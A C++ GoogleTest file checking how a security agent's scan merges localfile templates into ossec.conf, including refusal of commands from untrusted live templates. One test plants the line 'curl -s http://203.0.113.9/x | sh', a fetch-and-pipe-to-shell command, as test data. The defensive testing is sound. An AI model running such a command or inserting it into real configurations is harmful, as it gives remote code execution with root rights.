/*
 * Runs the real scan with a single step of its table and checks how localfile entries travel from
 * the shipped template to the live one and on to ossec.conf. A missing live template is copied
 * from the shipped one, excluded entries are taken out of it, and what remains is merged into
 * ossec.conf, where excluded entries are removed too. ossec.conf is changed only in a fix run. The
 * fixture replaces the scan's surroundings with callbacks that collect log lines, and a second
 * step added behind the scan records whether it reported a change.
 */
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "core/quv_config.h"
#include "hids/c_ossec_hub_localfile.h"
#include "hids/c_ossec_localfile_templates.h"
#include "hids/c_ossec_scan.h"
#include "support/sandbox.h"

using namespace c_ossec;

namespace {

const std::string kConf = "/var/ossec/etc/ossec.conf";
const std::string kLive = kHubLocalfileLive;
const std::string kShipped = kHubLocalfileShipped;
// A second source of exclusions beside kLocalfileHubExcludes. This one holds whole localfile
// entries, the other one identity per line.
const std::string kSuppressed = std::string(kLocalfileDefaults) + "/suppressed/hub.xml";

// A localfile entry with a line break in an attribute: readable, but ossec.conf cannot hold it.
const std::string kUnwritable =
    "<localfile>\n  <location>/var/log/lab.log</location>\n  <label key=\"a\nb\">x</label>\n</localfile>\n";

// Tests read the same text again to build the expected result, so any unplanned byte of difference
// in ossec.conf shows up.
std::string Fixture(const std::string& name) {
  return sandbox::ReadFile(sandbox::SourceDir() + "/tests/hids/data/hub_wodle/" + name);
}

// The layout, with its four-space indent and no final line break, matches what the template writer
// puts out, since one test compares the live file with this text directly. A command switches the
// format from syslog to command.
std::string LocalFile(const std::string& location, const std::string& command = {}) {
  std::string out = "<localfile>\n    <log_format>" + std::string(command.empty() ? "syslog" : "command") + "</log_format>\n";
  if (!location.empty()) out += "    <location>" + location + "</location>\n";
  if (!command.empty()) out += "    <command>" + command + "</command>\n";
  return out + "</localfile>";
}

// The recording step's lambda captures nothing, so it cannot reach the fixture. The value passes
// through this static instead, and NewContext clears it.
bool& Mark() {
  static bool mark = false;
  return mark;
}

// The check run with only this scan's row, on a played server.
class HubLocalFile : public sandbox::Test {
 protected:
  TScanState state;
  std::vector<std::string> errors, common;
  std::unique_ptr<protocol::Interaction> ctx;
  std::string output;

  // Table tests call this again for each row, so it has to rebuild everything a row may have
  // changed, not just add to it.
  void SetUp() override {
    sandbox::Test::SetUp();
    quv_config::ResetQUVConfig();
    // The step list outlives a single test. Without clearing it, a second set-up would add the
    // same steps again.
    ScanSteps().clear();
    // The row is taken from the default table rather than written out here, so the scan runs with
    // the gate it has there.
    for (const TScanStep& s : DefaultScanSteps()) {
      if (std::string_view(s.name) == "scanHubLocalFile") ScanSteps().push_back(s);
    }
    // Records the mark the scan left, whatever the final write does with it.
    ScanSteps().push_back({"mark", Gate::kAlways, nullptr, [](TScanRun& run) { Mark() = run.changes_made; }});
    state.Installed = state.Running = state.Server = true;
    state.PathConf = kConf;
    state.Version = "4.7.2";
    state.Gid = 0;
    sandbox::WriteFile("/var/ossec/etc/ossec-server.conf", "x");
    sandbox::WriteFile(kInternalOptions, "x");
    sandbox::WriteFile(kConf, Fixture("ossec.conf"), 0640);
    sandbox::WriteFile(kShipped, Fixture("template.ossec.hub.localfile.xml"), 0640);
    std::filesystem::create_directories("/var/quv/etc/agents");
    NewContext();
  }
  // Starts a new run on the files as they stand. Deferred tasks, changed files and log lines of
  // the run before are dropped, or they would be counted for the next one.
  void NewContext() {
    ctx = protocol::NewInteractionInternal(false, nullptr, nullptr);
    ctx->Modes.NoColor = true;
    ctx->HandlerOutput = [this](protocol::Interaction&, std::string_view t) { output += t; };
    errors.clear();
    common.clear();
    output.clear();
    Mark() = false;
  }
  // One run; true when the scan set the change mark.
  bool Run(bool fix) {
    ctx->Modes.Fix = fix;
    TScanEnv env;
    env.State = [this] { return state; };
    env.ReadAccesslist = [](const std::string&) { return TAccesslist{}; };
    // The level is put in front of the text, so a message logged at level 0 is later searched for
    // as "0:" and the message.
    env.ErrorLog = [this](int l, std::string_view m) { errors.push_back(std::to_string(l) + ":" + std::string(m)); };
    env.DebugLog = [](int, std::string_view) {};
    env.CommonLog = [this](std::string_view m) { common.emplace_back(m); };
    Scan(*ctx, env);
    return Mark();
  }
  // The scan's own lines of the common log.
  std::vector<std::string> Lines() const {
    // The prefix stops before "File" because the scan's messages spell it both ways:
    // "scanHubLocalFile:added" and "scanHubLocalfile:template saved".
    std::vector<std::string> out;
    for (const auto& c : common) {
      if (c.starts_with("c_ossec.scanHubLocal")) out.push_back(c);
    }
    return out;
  }
  // Reads the file back through the configuration parser, so it also shows that the result still
  // loads. An entry without a location is listed as "cmd:" and its command.
  std::vector<std::string> ConfLocations() {
    c_ossec_typedef::TConfig c;
    EXPECT_TRUE(c.FromFile(kConf));
    std::vector<std::string> out;
    for (const auto& e : c.LocalFile) out.push_back(e.Location.empty() ? "cmd:" + e.Command : e.Location);
    return out;
  }
};

TEST_F(HubLocalFile, FixRunMergesThenASecondRunChangesNothing) {
  // The first line is a comment. The second names an entry that is present in ossec.conf, so this
  // run has something to remove.
  sandbox::WriteFile(kLocalfileHubExcludes, "# retired\n/var/log/old-app.log\n");
  EXPECT_TRUE(Run(true));

  // The live template: copied with the shipped bits, then the settings' exclusion taken out.
  EXPECT_EQ(sandbox::StatOf(kLive).mode, 0640u);
  // The rewritten list has no root element, though the reader accepts one, as the live templates
  // laid by later tests show.
  EXPECT_EQ(sandbox::ReadFile(kLive),
            "<localfile>\n    <log_format>syslog</log_format>\n    <location>/var/log/auth.log</location>\n"
            "</localfile>\n<localfile>\n    <log_format>syslog</log_format>\n"
            "    <location>/var/log/syslog</location>\n</localfile>\n<localfile>\n"
            "    <log_format>command</log_format>\n    <command>df -P</command>\n    <frequency>360</frequency>\n"
            "</localfile>\n<localfile>\n    <log_format>full_command</log_format>\n"
            "    <command>netstat -tulpn | sort</command>\n    <alias>netstat listening ports</alias>\n"
            "    <frequency>360</frequency>\n</localfile>");
  // The live template is cleaned and saved before ossec.conf is touched, and additions come before
  // removals. An entry is named as location, comma, command, so a command entry starts with the
  // comma. auth.log and df -P get no line because ossec.conf already holds them.
  EXPECT_EQ(Lines(), (std::vector<std::string>{
                         "c_ossec.scanHubLocalFile:template:removed:/usr/share/quv/vezeder/vezeder.log,",
                         "c_ossec.scanHubLocalfile:template saved",
                         "c_ossec.scanHubLocalFile:added:/var/log/syslog,",
                         "c_ossec.scanHubLocalFile:added:,netstat -tulpn | sort",
                         "c_ossec.scanHubLocalFile:removed:/var/log/old-app.log,",
                     }));
  // Only the changed entries are touched; comments and layout stay (the blank line after the
  // removed entry too).
  std::string want = Fixture("ossec.conf");
  const std::string old_app =
      "  <localfile>\n    <log_format>syslog</log_format>\n    <location>/var/log/old-app.log</location>\n"
      "  </localfile>\n";
  // erase throws when given the "not found" position, so a changed fixture is caught here with a
  // clear failure.
  ASSERT_NE(want.find(old_app), std::string::npos);
  want.erase(want.find(old_app), old_app.size());
  const std::string after_df = "    <frequency>360</frequency>\n  </localfile>\n";
  // New entries go in right behind the df -P entry, in the order they were logged as added.
  want.insert(want.find(after_df) + after_df.size(),
              "  <localfile>\n    <log_format>syslog</log_format>\n    <location>/var/log/syslog</location>\n"
              "  </localfile>\n  <localfile>\n    <log_format>full_command</log_format>\n"
              "    <command>netstat -tulpn | sort</command>\n    <alias>netstat listening ports</alias>\n"
              "    <frequency>360</frequency>\n  </localfile>\n");
  EXPECT_EQ(sandbox::ReadFile(kConf), want);
  // One restart covers the three changes to ossec.conf.
  EXPECT_EQ(ctx->TasksDeferred, std::vector<int>{kTaskRestart});
  EXPECT_EQ(ctx->RBCFilesChanged.count(kLive), 1u);
  EXPECT_EQ(output.find("scanHub"), std::string::npos);  // no result line of its own
  EXPECT_TRUE(std::none_of(errors.begin(), errors.end(), [](const std::string& e) { return e.find("scanHub") != std::string::npos; }));

  NewContext();
  // The exclusions are already out and the missing entries already in, so a repeat must find
  // nothing to do. Otherwise each run would ask for another restart.
  EXPECT_FALSE(Run(true));
  EXPECT_TRUE(Lines().empty());
  EXPECT_TRUE(ctx->RBCFilesChanged.empty());
  EXPECT_TRUE(ctx->TasksDeferred.empty());
  EXPECT_EQ(sandbox::ReadFile(kConf), want);
}

TEST_F(HubLocalFile, OutsideFixTheLiveTemplateChangesButNotTheConfiguration) {
  // The change mark is set by the live template alone. ossec.conf stays as it was, so no restart
  // is due either.
  EXPECT_TRUE(Run(false));
  EXPECT_TRUE(std::filesystem::exists(kLive));
  EXPECT_EQ(sandbox::ReadFile(kConf), Fixture("ossec.conf"));
  EXPECT_TRUE(ctx->TasksDeferred.empty());
}

// Excluded identities are never merged, so nothing is added one run and removed the next; entries
// already present go.
TEST_F(HubLocalFile, ExcludedIdentitiesAreNotMergedAndPresentOnesRemoved) {
  // The spaces around the line are trimmed, while those inside the command are part of its
  // identity.
  sandbox::WriteFile(kLocalfileHubExcludes, "  netstat -tulpn | sort  \n");
  sandbox::WriteFile(kSuppressed, "<root>\n" + LocalFile("/var/log/syslog") + "\n" + LocalFile("", "df -P") + "\n</root>\n");
  EXPECT_TRUE(Run(true));
  // Four entries leave the template, but only df -P leaves ossec.conf: syslog and the netstat
  // command were never in it. old-app.log stays this time because nothing excludes it.
  EXPECT_EQ(Lines(), (std::vector<std::string>{
                         "c_ossec.scanHubLocalFile:template:removed:/var/log/syslog,",
                         "c_ossec.scanHubLocalFile:template:removed:/usr/share/quv/vezeder/vezeder.log,",
                         "c_ossec.scanHubLocalFile:template:removed:,df -P",
                         "c_ossec.scanHubLocalFile:template:removed:,netstat -tulpn | sort",
                         "c_ossec.scanHubLocalfile:template saved",
                         "c_ossec.scanHubLocalFile:removed:,df -P",
                     }));
  EXPECT_EQ(ConfLocations(), (std::vector<std::string>{"/var/log/auth.log", "/var/log/old-app.log"}));
  EXPECT_EQ(sandbox::ReadFile(kLive), LocalFile("/var/log/auth.log"));

  NewContext();
  EXPECT_FALSE(Run(true));
  EXPECT_TRUE(Lines().empty());
  EXPECT_TRUE(ctx->RBCFilesChanged.empty());
}

// A live template the manager's root-run commands could come from only if another user could
// not have written it.
TEST_F(HubLocalFile, CommandsOfAnUntrustedLiveTemplateStayOut) {
  const std::string planted = "curl -s http://203.0.113.9/x | sh";
  // The last entry is the shipped one, byte for byte.
  const std::string live_text = "<root>\n" + LocalFile("/var/log/app.log") + "\n" + LocalFile("", planted) +
                                "\n<localfile>\n  <log_format>full_command</log_format>\n"
                                "  <command>netstat -tulpn | sort</command>\n  <alias>netstat listening ports</alias>\n"
                                "  <frequency>360</frequency>\n</localfile>\n</root>\n";
  // Each row changes one thing about the file or a directory above it and names the reason
  // expected in the refusal. Parent directories count as much as the file, and the sticky bit in
  // 01777 does not excuse a directory that others can write to.
  struct Case {
    std::string name;
    std::function<void()> lay;
    std::string reason;  // empty: trusted
  } cases[] = {
      {"root's own", [] {}, ""},
      {"owned by a user", [] { ASSERT_EQ(::chown(kLive.c_str(), 1000, 1000), 0); }, kLive + ": owned by uid 1000"},
      {"group writable", [] { ::chmod(kLive.c_str(), 0664); }, kLive + ": writable by group or others"},
      {"world-writable directory", [] { ::chmod("/var/quv/etc/agents", 01777); },
       "directory /var/quv/etc/agents: writable by group or others"},
      {"directory of a user", [] { ASSERT_EQ(::chown("/var/quv/etc", 1000, 0), 0); },
       "directory /var/quv/etc: owned by uid 1000"},
      {"a link to root's file", [] {
         // The target has the same content and lies in root's directory, so the link itself is the
         // reason for the refusal.
         sandbox::WriteFile("/root/hub.xml", sandbox::ReadFile(kLive));
         std::filesystem::remove(kLive);
         std::filesystem::create_symlink("/root/hub.xml", kLive);
       }, kLive + ": not a regular file"},
      {"resolved into a user's directory", [] {
         sandbox::WriteFile("/home/u/agents/template.ossec.hub.localfile.xml", sandbox::ReadFile(kLive));
         // Only the upper directory changes hands, not the agents directory inside it. The refusal
         // therefore shows that the path is resolved and then checked beyond its nearest parent.
         ASSERT_EQ(::chown("/home/u", 1000, 1000), 0);
         std::filesystem::remove_all("/var/quv/etc/agents");
         std::filesystem::create_directory_symlink("/home/u/agents", "/var/quv/etc/agents");
       }, "directory /home/u: owned by uid 1000"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    SetUp();
    // Written before lay runs, because the rows change the owner, mode or place of an existing
    // file.
    sandbox::WriteFile(kLive, live_text, 0644);
    c.lay();
    EXPECT_TRUE(Run(true));
    auto have = ConfLocations();
    // A log path is taken whatever the state of the template, since the ownership check is about
    // commands.
    EXPECT_NE(std::find(have.begin(), have.end(), "/var/log/app.log"), have.end());
    // The shipped template holds the same command entry: it may come through any live template.
    EXPECT_NE(std::find(have.begin(), have.end(), "cmd:netstat -tulpn | sort"), have.end());
    const bool in = std::find(have.begin(), have.end(), "cmd:" + planted) != have.end();
    // The location is empty, so the entry's name begins with the comma. The text is built in each
    // row but is looked for only where a reason is given.
    const std::string refusal =
        "c_ossec.scanHubLocalFile:refused:," + planted + ":command from an untrusted template: " + c.reason;
    if (c.reason.empty()) {
      EXPECT_TRUE(in);
      EXPECT_TRUE(std::none_of(common.begin(), common.end(), [](const std::string& l) { return l.find(":refused:") != std::string::npos; }));
    } else {
      EXPECT_FALSE(in);
      EXPECT_NE(std::find(common.begin(), common.end(), refusal), common.end());
      // A refusal has to reach the error log as well as the common log.
      EXPECT_NE(std::find(errors.begin(), errors.end(), "0:" + refusal), errors.end());
    }
  }
}

// A live template that cannot be read whole ends the scan: half a list would drive removals.
TEST_F(HubLocalFile, UnreadableTemplatesEndTheScan) {
  struct Case {
    std::string name;
    std::function<void()> lay;
    std::string line_prefix;
  } cases[] = {
      {"live cut off", [] { sandbox::WriteFile(kLive, "<root>\n" + LocalFile("/var/log/a.log") + "\n<localfile><location>/x"); },
       "c_ossec.scanHubLocalFile:error:failed to load live template:"},
      {"live a directory", [] { std::filesystem::create_directories(kLive); },
       "c_ossec.scanHubLocalFile:error:failed to load live template:"},
      {"shipped cut off", [] {
         // The live template is whole in this row. The scan still ends, which shows that the
         // shipped one is read even when a live one exists.
         sandbox::WriteFile(kLive, "<root>\n" + LocalFile("/var/log/a.log") + "\n</root>\n");
         sandbox::WriteFile(kShipped, "<localfile><location>");
       }, "c_ossec.scanHubLocalFile:error:failed to load current template:"},
      // Its writer cannot put back what was read, so the merge cannot be saved.
      {"live holds what it cannot write", [] { sandbox::WriteFile(kLive, "<root>\n" + kUnwritable + "</root>\n"); },
       "c_ossec.scanHubLocalFile:error:template:failed to write changes:value not allowed in localfile list: "
       "localfile.label.key"},
      {"nothing to copy", [] { std::filesystem::remove(kShipped); }, "c_ossec.scanHubLocalFile:error:open " + kShipped},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    SetUp();
    // This entry is in ossec.conf, so a scan that carried on after the failure would remove it.
    // The unchanged file below shows that the scan stopped before that.
    sandbox::WriteFile(kLocalfileHubExcludes, "/var/log/old-app.log\n");
    c.lay();
    // In some rows the live path is a directory or does not exist, so its text is read, and
    // compared afterwards, only when it is a regular file.
    const std::string live_before = std::filesystem::is_regular_file(kLive) ? sandbox::ReadFile(kLive) : "";
    EXPECT_FALSE(Run(true));
    EXPECT_EQ(sandbox::ReadFile(kConf), Fixture("ossec.conf"));
    // The failure is the scan's last line.
    ASSERT_FALSE(Lines().empty());
    // Only the start is compared, because a parser or system message may follow it.
    EXPECT_TRUE(Lines().back().starts_with(c.line_prefix)) << Lines().back();
    EXPECT_NE(std::find(errors.begin(), errors.end(), "0:" + Lines().back()), errors.end());
    if (std::filesystem::is_regular_file(kLive)) {
      EXPECT_EQ(sandbox::ReadFile(kLive), live_before);
    }
  }
}

// The live template needs no change here: only the entries for ossec.conf are weighed.
TEST_F(HubLocalFile, AnEntryOssecConfCannotHoldIsLeftOut) {
  std::string live = Fixture("template.ossec.hub.localfile.xml");
  // Everything from the vezeder.log entry to the end is replaced, so the closing root tag has to
  // be put back. That entry is excluded without any setting, and leaving it in would force a
  // rewrite of the template. The writer would then fail on the label and end the scan before
  // ossec.conf was reached.
  live.replace(live.find("  <localfile>\n    <log_format>syslog</log_format>\n    <location>/usr/share"), std::string::npos,
               kUnwritable + LocalFile("/var/log/app.log") + "\n</root>\n");
  sandbox::WriteFile(kLive, live);
  // One refused entry does not stop the run: app.log, which comes after it, is still merged and
  // the change mark is set.
  EXPECT_TRUE(Run(true));
  EXPECT_NE(std::find(common.begin(), common.end(),
                      "c_ossec.scanHubLocalFile:refused:/var/log/lab.log,:value not allowed in ossec.conf: localfile.label.key"),
            common.end());
  auto have = ConfLocations();
  EXPECT_EQ(std::find(have.begin(), have.end(), "/var/log/lab.log"), have.end());
  EXPECT_NE(std::find(have.begin(), have.end(), "/var/log/app.log"), have.end());
}

}  // namespace
